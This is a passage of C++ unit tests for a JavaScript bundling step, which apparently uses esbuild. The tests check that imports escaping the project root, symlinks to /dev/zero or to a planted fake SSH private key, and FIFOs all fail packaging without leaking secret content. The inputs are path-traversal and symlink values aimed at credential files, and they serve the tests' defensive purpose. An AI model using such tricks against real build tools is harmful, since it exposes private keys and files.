        {"a sibling named like the root plus a suffix", "../../" + sibling.path().filename().string() + "/secret.json", nullptr},
    };
    for(const auto& c: cases) {
        SCOPED_TRACE(c.name);
        fs::remove_all(deploy());
        projectRoot.write("js/index.js", std::string{IndexMarkers} + "import * as data from '" + c.import +
            "';\nconsole.log(data.key);\n");
        PackageLog log;
        EXPECT_EQ(packageNow(), c.bundled != nullptr) << log.errors();
        if(c.bundled) {
            EXPECT_THAT(deployed("Demo-bundle.js"), HasSubstr(c.bundled));
            continue;
        }
        EXPECT_THAT(log.errors(), HasSubstr("Error bundling JavaScript sources:"));
        EXPECT_THAT(log.errors(), HasSubstr("The import '" + c.import + "' in js/index.js leads out of the project root " +
            projectRoot.path().string() + ": "));
        EXPECT_FALSE(fs::exists(deploy()/"Demo-bundle.js"));
        EXPECT_FALSE(fs::exists(deploy()/"Demo.bin"));
        for(const auto& [name, content]: deployFiles()) {
            SCOPED_TRACE(name);
            EXPECT_THAT(content, Not(HasSubstr("outside-secret")));
        }
        /* esbuild's folder and its list of inputs are gone */
        EXPECT_EQ(std::distance(fs::directory_iterator{deploy()}, fs::directory_iterator{}), 1) << "only locale";
    }
}

/* esbuild reads no file before it is checked: a link out (to a device, or to a secret that esbuild
   would quote in its error since it does not parse), a FIFO and a package.json that is no regular
   file of the project fail packaging at once, and nothing of the outside file is printed or
   published */
TEST_F(PackageDeployTest, BundlerReadsNoSpecialOrOutsideFile) {
    namespace fs = std::filesystem;
    editor->_executablesPath = LUMARA_EXECUTABLES_DIR;
    settings()["scripting/bundlingType"].setString("esbuild");
    TestSupport::TemporaryFolder outside;
    const std::string secretLine = "b3BlbnNzaC1rZXktdjEAAAAABG5vbmUAAAAEbm9uZQ";
    const fs::path secret = outside.write("id_rsa", "-----BEGIN OPENSSH PRIVATE KEY-----\n" + secretLine +
        "\n-----END OPENSSH PRIVATE KEY-----\n");
    const std::string root = projectRoot.path().string();
    const struct {
        const char* name;
        void(*plant)(const fs::path& project, const fs::path& secret);
        std::string import;
        std::string error;
    } cases[]{
        {"a data file linking to a device", [](const fs::path& project, const fs::path&) {
            fs::create_symlink("/dev/zero", project/"js"/"data.json");
        }, "./data.json", "The import './data.json' in js/index.js leads out of the project root " + root + ": /dev/zero"},
        {"a link to a secret", [](const fs::path& project, const fs::path& secret) {
            fs::create_symlink(secret, project/"js"/"key.js");
        }, "./key.js", "The import './key.js' in js/index.js leads out of the project root " + root + ": " + secret.string()},
        {"a FIFO", [](const fs::path& project, const fs::path&) {
            ASSERT_EQ(mkfifo((project/"js"/"pipe.js").c_str(), 0644), 0);
        }, "./pipe.js", root + "/js/pipe.js is not a regular file"},
        {"package.json linking to a device", [](const fs::path& project, const fs::path&) {
            fs::create_symlink("/dev/zero", project/"package.json");
        }, "./own.js", root + "/package.json leads out of the project root " + root},
        {"package.json a FIFO", [](const fs::path& project, const fs::path&) {
            ASSERT_EQ(mkfifo((project/"package.json").c_str(), 0644), 0);
        }, "./own.js", root + "/package.json is not a regular file"},
    };
    for(const auto& c: cases) {
        SCOPED_TRACE(c.name);
        fs::remove_all(deploy());
        for(const char* planted: {"js", "package.json"}) fs::remove_all(projectRoot.path()/planted);
        projectRoot.write("js/own.js", "export const own = 1;\n");
        projectRoot.write("js/index.js", std::string{IndexMarkers} + "import * as data from '" + c.import +
            "';\nconsole.log(data);\n");
        c.plant(projectRoot.path(), secret);

        /* A reader waiting on the FIFO, or reading a device until its memory runs out, would fail
           the test here rather than after esbuild's minute */
        PackageLog log;
        {
            const TestSupport::Watchdog watchdog{std::string{"packaging with "} + c.name, std::chrono::seconds{30}};
            EXPECT_FALSE(packageNow());
        }
        EXPECT_THAT(log.errors(), HasSubstr(c.error));
        EXPECT_FALSE(fs::exists(deploy()/"Demo-bundle.js"));
        for(const std::string& printed: {log.errors(), log.warnings(), log.infos()})
            EXPECT_THAT(printed, Not(HasSubstr(secretLine)));
        for(const auto& [name, content]: deployFiles()) {
            SCOPED_TRACE(name);
            EXPECT_THAT(content, Not(HasSubstr(secretLine)));
        }
    }
}

TEST_F(PackageDeployTest, EntryPointOutsideTheProjectFailsBeforeAnythingIsWritten) {
    const std::string escaped = "../" + projectRoot.path().filename().string() + "-escaped-dir/x.js";
    settings()["scripting/entryPoint"].setString(escaped);
    PackageLog log;
    EXPECT_FALSE(packageNow());
    EXPECT_THAT(log.errors(), HasSubstr("The setting 'scripting/entryPoint' " + escaped + " leads out of the project root"));
    EXPECT_FALSE(std::filesystem::exists(projectRoot.path().parent_path()/(projectRoot.path().filename().string() +
        "-escaped-dir")));
    EXPECT_FALSE(std::filesystem::exists(deploy()));
}
